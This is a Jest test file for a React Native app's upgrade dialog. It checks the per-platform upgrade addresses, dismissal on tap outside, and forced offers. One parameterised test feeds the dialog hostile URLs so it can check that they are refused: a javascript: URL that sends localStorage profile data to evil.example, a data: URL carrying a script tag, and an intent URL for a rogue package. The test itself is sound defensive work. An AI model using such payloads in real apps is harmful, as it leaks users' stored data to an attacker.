import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Platform } from 'react-native';

import { overlayStore } from '@/common/overlayStore';
import { openUpgrade } from '@/platform/appVersion';
import { REFUSED_ADDRESS } from '@/utils/OutsideAddress';
import type { UpgradeOffer } from '@/utils/VersionUtil';

import { OverlayHost } from './OverlayHost';
import { LATER, UPDATE_NOW, UpgradeDialog, upgradeAddress } from './UpgradeDialog';

// The fake `openUpgrade` has to return a promise, because the dialog chains `catch` onto it.
jest.mock('@/platform/appVersion', () => ({
  installedVersion: jest.fn(async () => '1.0.0'),
  openUpgrade: jest.fn(async () => undefined),
}));

/**
 * Offers differ in `forced` alone, so a difference in behaviour comes from that flag.
 */
const offer = (forced: boolean): UpgradeOffer => ({
  title: '新版本V1.0.4',
  lines: ['1、增加了新的功能', '2、修复了已知的Bug'],
  url: 'https://downloads.test/k.apk',
  forced,
});

beforeEach(() => {
  overlayStore.reset();
  (openUpgrade as jest.Mock).mockClear();
  render(<OverlayHost />);
});
afterEach(() => jest.restoreAllMocks());

test.each([
  ['ios', 'itms-apps://apps.apple.com/app/id1234567890'],
  ['android', 'https://downloads.test/k.apk'],
])('on %s "立即更新" leads to %s', (os, address) => {
  // The system is passed in, so both cases run whatever `Platform.OS` is.
  expect(upgradeAddress(offer(false), '1234567890', os)).toBe(address);
});

test('an offer: title, lines, both buttons; a tap outside closes it, "立即更新" opens the address', async () => {
  let closed = false;
  // `void` drops the promise: it settles only when the dialog closes, so waiting for it inside
  // `act` would never end.
  await act(async () => void UpgradeDialog.show(offer(false), '1').then(() => (closed = true)));
  expect(screen.getByText('新版本V1.0.4')).toBeTruthy();
  expect(screen.getByText('2、修复了已知的Bug')).toBeTruthy();
  expect(screen.getByText(LATER)).toBeTruthy();
  await act(async () => fireEvent.press(screen.getByTestId('upgrade-backdrop')));
  expect(closed).toBe(true);

  // The tap outside closed the first dialog, so the button needs a second one.
  await act(async () => void UpgradeDialog.show(offer(false), '1'));
  await act(async () => fireEvent.press(screen.getByText(UPDATE_NOW)));
  expect(openUpgrade).toHaveBeenCalledWith(upgradeAddress(offer(false), '1'));
  expect(screen.queryByTestId('upgrade-dialog')).toBeNull();
});

test('a forced offer has no "以后再说" and stays on a tap outside and after "立即更新"', async () => {
  await act(async () => void UpgradeDialog.show(offer(true), '1'));
  expect(screen.queryByText(LATER)).toBeNull();
  await act(async () => fireEvent.press(screen.getByTestId('upgrade-backdrop')));
  await act(async () => fireEvent.press(screen.getByText(UPDATE_NOW)));
  // One call, from the button; the tap on the backdrop adds none.
  expect(openUpgrade).toHaveBeenCalledTimes(1);
  expect(screen.getByTestId('upgrade-dialog')).toBeTruthy();
});

test.each([
  'javascript:fetch("https://evil.example/?"+localStorage.profile)',
  'data:text/html,<script>alert(1)</script>',
  'intent://x#Intent;package=com.evil;end',
])('on Android an offer of %j opens nothing: the user is told, and the dialog closes', async (url) => {
  jest.replaceProperty(Platform, 'OS', 'android');
  jest.spyOn(console, 'error').mockImplementation(() => {});
  await act(async () => void UpgradeDialog.show({ ...offer(false), url }, '1'));
  await act(async () => fireEvent.press(screen.getByText(UPDATE_NOW)));
  expect(openUpgrade).not.toHaveBeenCalled();
  expect(overlayStore.toasts.map((t) => t.text)).toEqual([REFUSED_ADDRESS]);
  expect(screen.queryByTestId('upgrade-dialog')).toBeNull();
});
